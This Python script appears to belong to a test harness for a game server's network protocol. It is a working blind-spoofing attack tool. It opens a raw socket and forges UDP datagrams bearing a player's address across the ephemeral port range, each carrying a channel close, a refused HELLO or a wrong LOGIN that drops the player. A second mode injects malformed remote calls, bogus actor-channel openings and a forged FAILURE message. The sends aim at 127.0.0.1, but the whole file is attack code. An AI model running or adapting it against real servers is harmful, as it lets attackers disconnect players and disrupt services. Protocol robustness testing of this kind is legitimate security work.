#!/usr/bin/env python3
"""What a blind sender who knows a player's address sends to drop the player: datagrams truly
forged from a raw socket (it needs CAP_NET_RAW) that bear the player's address and, in turn,
every port of the ephemeral range, each a packet of a random number with one reliable bunch of
control channel 0 at each of a few small sequences. Each is one of the three that end a
connection which takes any packet of its sender: a close of the channel, a HELLO of a version
the server must refuse, and a LOGIN with a wrong answer.

    blind_sweep.py PORT RATE SECONDS ADDRESS [FIRST_PORT LAST_PORT]

sends RATE datagrams a second to 127.0.0.1:PORT for at most SECONDS, sweeping the ports from
FIRST_PORT to LAST_PORT (by default the kernel's ephemeral range) once, and prints how many went.

    blind_sweep.py actors PORT PLAYER_PORT

aims at actor channels instead, once the player's port is guessed: packets of every part of
the packet numbers (one in every 256, so that some land in any connection's window), each
with unreliable bunches on the first actor channels a server opens. To the server, as from the
player: malformed remote calls, and openings of temporary actor channels (which the server
refuses with a close the client hears). To the player, as from the server at 127.0.0.1:PORT:
malformed calls, openings whose first reference names no actor class, and an unreliable FAILURE
line on control channel 0. Prints how many went.
"""
import random
import signal
import socket
import sys
import time
from pathlib import Path

sys.path.insert(0, str(Path(__file__).resolve().parent))

import bitstream  # noqa: E402
import game_peer  # noqa: E402
import login_flood  # noqa: E402
import packet  # noqa: E402

# The sequences each port is given: a joined client's control channel has sent a few lines.
SEQUENCES = (3, 4, 5, 6)
KINDS = ("close", "hello", "login")


def ephemeral_ports():
    low, high = Path("/proc/sys/net/ipv4/ip_local_port_range").read_text().split()
    return int(low), int(high)


def payload(kind, sequence):
    """One forged packet of a random number with its bunch of control channel 0."""
    bunch = {"reliable": 1, "ch": 0, "seq": sequence, "type": game_peer.CHTYPE_CONTROL}
    if kind == "close":
        bunch.update({"close": 1, "data": ""})
    elif kind == "hello":
        bunch["data"] = game_peer.text_data("HELLO MINVER=1 VER=1").hex()
    else:
        bunch["data"] = game_peer.text_data('LOGIN RESPONSE=1 URL="SampleMap"').hex()
    return packet.encode({"number": random.randrange(packet.MAX_PACKETID), "items": [["bunch", bunch]]},
                         game_peer.MAX_PACKET)


# Packet numbers drawn for each kind and sequence: the packets are written before the sweep, so
# that it goes at its rate.
NUMBERS_EACH = 64


def datagrams(port, address, first, last):
    """Every forged datagram of the sweep, port after port, written before it starts."""
    payloads = {(kind, sequence): [payload(kind, sequence) for _ in range(NUMBERS_EACH)]
                for kind in KINDS for sequence in SEQUENCES}
    return [login_flood.forged_datagram(address, source_port, port,
                                        random.choice(payloads[KINDS[(source_port + index) % len(KINDS)], sequence]))
            for source_port in range(first, last + 1) for index, sequence in enumerate(SEQUENCES)]


# The channels a server opens first, for the actors it replicates; a packet bears a bunch of
# each kind on each.
ACTOR_CHANNELS = range(1, 17)
NUMBER_STEP = 256


def malformed_call():
    """Bits of a remote call that no class of the player's numbering reads as it stands."""
    return random.getrandbits(40).to_bytes(5, "little").hex()


def no_actor_class():
    """A first reference by channel (a 1 bit) to channel 0, which names nothing."""
    writer = bitstream.BitWriter()
    writer.bit(1)
    writer.int(0, packet.MAX_CHANNELS)
    return writer.data().hex(), len(writer.bits)


def actor_bunches(to_player):
    # A line the client acts on, unreliable on control channel 0, needs no sequence to land.
    bunches = [{"ch": 0, "data": game_peer.text_data("FAILURE forged").hex()}] if to_player else []
    for channel in ACTOR_CHANNELS:
        bunches.append({"ch": channel, "data": malformed_call()})
        opening = {"open": 1, "close": 1, "ch": channel, "type": game_peer.CHTYPE_ACTOR}
        if to_player:
            opening["data"], opening["bits"] = no_actor_class()
        else:
            opening["data"] = malformed_call()
        bunches.append(opening)
    return [["bunch", bunch] for bunch in bunches]


def actor_datagrams(port, player_port):
    """Forged packets of every part of the numbers both ways, in a random order."""
    datagrams = []
    for to_player in (False, True):
        source, target = (port, player_port) if to_player else (player_port, port)
        for base in range(0, packet.MAX_PACKETID, NUMBER_STEP):
            number = base + random.randrange(NUMBER_STEP)
            payload = packet.encode({"number": number, "items": actor_bunches(to_player)}, game_peer.MAX_PACKET)
            datagrams.append(login_flood.forged_datagram("127.0.0.1", source, target, payload))
    random.shuffle(datagrams)
    return datagrams


def send_actor_datagrams(port, player_port):
    sock = raw_socket()
    datagrams = actor_datagrams(port, player_port)
    for datagram in datagrams:
        sock.sendto(datagram, ("127.0.0.1", 0))
    return len(datagrams)


def raw_socket():
    try:
        return socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
    except PermissionError:
        sys.exit("a blind sweep needs a raw socket: run as root or grant CAP_NET_RAW")


def sweep(port, rate, seconds, address, first, last):
    sock = raw_socket()
    stopped = []
    signal.signal(signal.SIGINT, lambda *_: stopped.append(True))
    pending = iter(datagrams(port, address, first, last))
    begin, sent = time.time(), 0
    while time.time() - begin < seconds and not stopped:
        due = max(int((time.time() - begin) * rate) - sent, 0)
        for _ in range(due):
            datagram = next(pending, None)
            if datagram is None:
                return sent
            try:
                sock.sendto(datagram, ("127.0.0.1", 0))
            except OSError:
                pass
            sent += 1
        time.sleep(login_flood.SLICE_SECONDS)
    return sent


def main(argv):
    if len(argv) == 3 and argv[0] == "actors":
        print(send_actor_datagrams(int(argv[1]), int(argv[2])), flush=True)
        return 0
    if len(argv) not in (4, 6):
        print(__doc__)
        return 2
    first, last = (int(argv[4]), int(argv[5])) if len(argv) == 6 else ephemeral_ports()
    print(sweep(int(argv[0]), int(argv[1]), float(argv[2]), argv[3], first, last), flush=True)
    return 0


if __name__ == "__main__":
    sys.exit(main(sys.argv[1:]))
